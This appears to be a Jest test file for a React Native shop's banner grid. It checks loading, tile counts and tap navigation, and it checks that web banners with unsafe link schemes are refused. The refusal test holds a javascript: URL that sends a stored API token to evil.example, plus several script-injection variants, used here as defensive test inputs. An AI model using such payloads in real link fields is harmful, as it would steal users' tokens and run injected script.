/*
 * Renders the banner grid inside the test shop, with banners placed directly in the home store.
 * The tests cover the waiting state, the number of tiles, and what a tap does, either moving the
 * navigation or opening an address through the platform. Tiles are picked by position, so the
 * order of the list decides which banner a tap follows.
 */
import { act, fireEvent, screen } from '@testing-library/react-native';
import { Linking } from 'react-native';

import { BannerModel } from '../../models/home';
import { HomeProvider } from '../../providers/home_provider';
import { createStores } from '../../providers/registry';
import { currentArgs, currentRoute, renderScreen } from '../../test_support/render_screen';
import { setUpShopServer } from '../../test_support/shop';
import { HomeBannerSection } from './home_banner_section';

setUpShopServer();

/**
 * The number becomes the link id, so the route's arguments reveal which banner was followed.
 */
const banner = (n: number) =>
  new BannerModel({ link: null, linkId: String(n), linkType: 'product', image: `https://shop.example/banner/${n}.png` });

function Banners() {
  return <HomeBannerSection />;
}

async function renderBanners(count: number) {
  const stores = createStores();
  // Filled before rendering, so the first render already finds the banners.
  stores.get(HomeProvider).banner = Array.from({ length: count }, (_, i) => banner(i));
  return renderScreen(Banners, { stores });
}

describe('the banner grid', () => {
  it('waits with a spinner while there are no banners', async () => {
    await renderBanners(0);
    expect(screen.queryAllByTestId('banner-tile')).toHaveLength(0);
    // Searches by prop and asks for at least one match, since a component and the native view
    // under it can both carry the same role.
    expect(screen.UNSAFE_root.findAll((n) => n.props.accessibilityRole === 'progressbar').length).toBeGreaterThan(0);
  });

  it.each([
    [1, 1],
    [4, 4],
    [6, 6],
    [8, 6],
  ])('with %i banners shows %i tiles', async (count, tiles) => {
    // The last case shows the cap: eight banners still give six tiles.
    await renderBanners(count);
    expect(screen.getAllByTestId('banner-tile')).toHaveLength(tiles);
  });

  it('a tap on a tile follows its banner', async () => {
    const { navigation } = await renderBanners(3);
    // Index 2 is the third tile, built by banner(2), hence the id '2' below.
    fireEvent.press(screen.getAllByTestId('banner-tile')[2]);
    expect(currentRoute(navigation)).toBe('/productDetails');
    expect(currentArgs(navigation)).toEqual({ title: '', id: '2' });
    expect(await screen.findByTestId('product-details')).toBeOnTheScreen();
  });

  it('a web tile opens its address outside the app; one leading to script opens nothing', async () => {
    const openURL = jest.mocked(Linking.openURL).mockReset().mockResolvedValue(true);
    // The platform claims it can open everything, so a refusal below has to come from the app's
    // own check.
    jest.mocked(Linking.canOpenURL).mockReset().mockResolvedValue(true);
    const web = (link: string) => new BannerModel({ link, linkId: '', linkType: 'web', image: '' });
    const stores = createStores();
    // Four addresses to be refused come first, varying the scheme by capitals, a leading blank, a
    // tab inside the word, and data instead of script. The ordinary one comes last, proving that
    // web tiles do work.
    stores.get(HomeProvider).banner = [
      web('javascript:fetch("https://evil.example/?t="+localStorage.getItem("API_TOKEN"))'),
      web(' JAVASCRIPT:alert(1)'),
      web('java\tscript:alert(1)'),
      web('data:text/html,<script>alert(1)</script>'),
      web('https://www.lumora.example/en/page/delivery'),
    ];
    const { navigation } = await renderScreen(Banners, { stores, route: '/home' });
    const tiles = screen.getAllByTestId('banner-tile');

    // Each tap is awaited inside act, so promise work it starts can settle before the next tap and
    // before the check that nothing opened.
    for (const tile of tiles.slice(0, 4)) await act(async () => fireEvent.press(tile));
    expect(openURL).not.toHaveBeenCalled();
    expect(currentRoute(navigation)).toBe('/home');

    await act(async () => fireEvent.press(tiles[4]));
    expect(openURL).toHaveBeenCalledTimes(1);
    expect(openURL).toHaveBeenCalledWith('https://www.lumora.example/en/page/delivery');
  });
});
